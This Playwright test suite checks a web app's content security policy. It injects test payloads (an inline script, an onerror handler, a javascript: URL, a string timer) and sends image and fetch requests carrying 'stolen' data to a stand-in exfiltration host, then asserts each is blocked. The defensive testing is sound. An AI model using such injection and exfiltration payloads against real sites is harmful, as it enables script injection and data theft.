import { expect, type Page, test } from '@playwright/test';

/** A content security policy violation as the page reported it. */
interface Violation {
  directive: string;
  blocked: string;
}

type Probe = typeof window & { __violations: Violation[]; __ran?: string[] };

// The origin of the test environment (configured, so allowed) and one the app has no business with.
const CONFIGURED_SERVER = 'http://127.0.0.1:8850';
const FOREIGN = 'https://exfil.example.invalid';

/** The violations so far, each once (the simulator also sends the policy as a header: two reports). */
async function violations(page: Page): Promise<Violation[]> {
  const all = await page.evaluate(() => (window as Probe).__violations);
  const seen = new Set<string>();
  return all.filter((v) => {
    const key = `${v.directive} ${v.blocked}`;
    if (seen.has(key)) return false;
    seen.add(key);
    return true;
  });
}

test.beforeEach(async ({ page }) => {
  // Collected from the document's first byte: the init script is the browser's, outside the policy.
  await page.addInitScript(() => {
    const probe = window as Probe;
    probe.__violations = [];
    window.addEventListener(
      'securitypolicyviolation',
      (e) => probe.__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
      true,
    );
  });
  await page.goto('/');
});

test('the built document carries the policy and the app starts without breaking it', async ({ page }) => {
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self';");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");
  await expect(page.locator('[data-route]').first()).toBeAttached();
  expect(await violations(page)).toEqual([]);
});

const injections: [string, (page: Page) => Promise<unknown>, string][] = [
  [
    'an inline script element',
    (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = "(window.__ran ??= []).push('inline script')";
        document.body.append(script);
      }),
    'script-src-elem',
  ],
  [
    'an event handler attribute from raw innerHTML',
    (page) =>
      page.evaluate(async () => {
        const box = document.createElement('div');
        document.body.append(box);
        box.innerHTML = `<img src="/no-such-picture.png" onerror="(window.__ran ??= []).push('handler')">`;
        const img = box.querySelector('img')!;
        await new Promise((resolve) => {
          img.addEventListener('error', resolve, { once: true });
          img.addEventListener('load', resolve, { once: true });
        });
      }),
    'script-src-attr',
  ],
  [
    'a javascript: address',
    (page) =>
      page.evaluate(() => {
        const link = document.createElement('a');
        link.href = "javascript:(window.__ran ??= []).push('javascript url')";
        document.body.append(link);
        link.click();
      }),
    'script-src-elem',
  ],
  [
    // eval itself cannot be shown from here: code the test driver evaluates is exempt from the
    // policy, and so is an eval it calls. A timer given a text is the same string-to-code path.
    'code from a string',
    (page) =>
      page.evaluate(() => {
        setTimeout("(window.__ran ??= []).push('string timer')", 0);
      }),
    'script-src',
  ],
];

for (const [what, inject, directive] of injections) {
  test(`${what} does not run`, async ({ page }) => {
    await inject(page);
    await expect.poll(async () => (await violations(page)).map((v) => v.directive)).toContain(directive);
    expect(await page.evaluate(() => (window as Probe).__ran ?? [])).toEqual([]);
  });
}

test('a fetch and a picture to another origin are refused before they leave', async ({ page }) => {
  const outcome = await page.evaluate(async (target) => {
    new Image().src = `${target}/pixel.gif?stolen=1`;
    try {
      await fetch(`${target}/collect`, { method: 'POST', body: 'stolen' });
      return 'sent';
    } catch (error) {
      return (error as Error).name;
    }
  }, FOREIGN);
  expect(outcome).toBe('TypeError');
  await expect
    .poll(async () =>
      (await violations(page)).map((v) => `${v.directive} ${new URL(v.blocked).origin}`).sort(),
    )
    .toEqual([`connect-src ${FOREIGN}`, `img-src ${FOREIGN}`]);
});

test('a configured server is allowed', async ({ page }) => {
  await page.evaluate(async (server) => {
    // The test server may not be up: only the policy's verdict matters here.
    await fetch(`${server}/pre-api/app/res/info`, { method: 'POST' }).catch(() => undefined);
  }, CONFIGURED_SERVER);
  expect(await violations(page)).toEqual([]);
});

test('a srcdoc frame draws and inherits the policy', async ({ page }) => {
  const texts = await page.evaluate(async () => {
    // The notice popup's frame (sandboxed, no scripts) and a bare one, which only the policy holds.
    const frames = ['allow-same-origin', null].map((sandbox) => {
      const frame = document.createElement('iframe');
      if (sandbox) frame.setAttribute('sandbox', sandbox);
      frame.srcdoc = "<p>公告</p><script>(parent.__ran ??= []).push('frame script')</script>";
      return frame;
    });
    const loaded = frames.map(
      (frame) => new Promise((resolve) => frame.addEventListener('load', resolve, { once: true })),
    );
    document.body.append(...frames);
    await Promise.all(loaded);
    return frames.map((frame) => frame.contentDocument?.querySelector('p')?.textContent ?? '');
  });
  expect(texts).toEqual(['公告', '公告']);
  expect(await page.evaluate(() => (window as Probe).__ran ?? [])).toEqual([]);
});
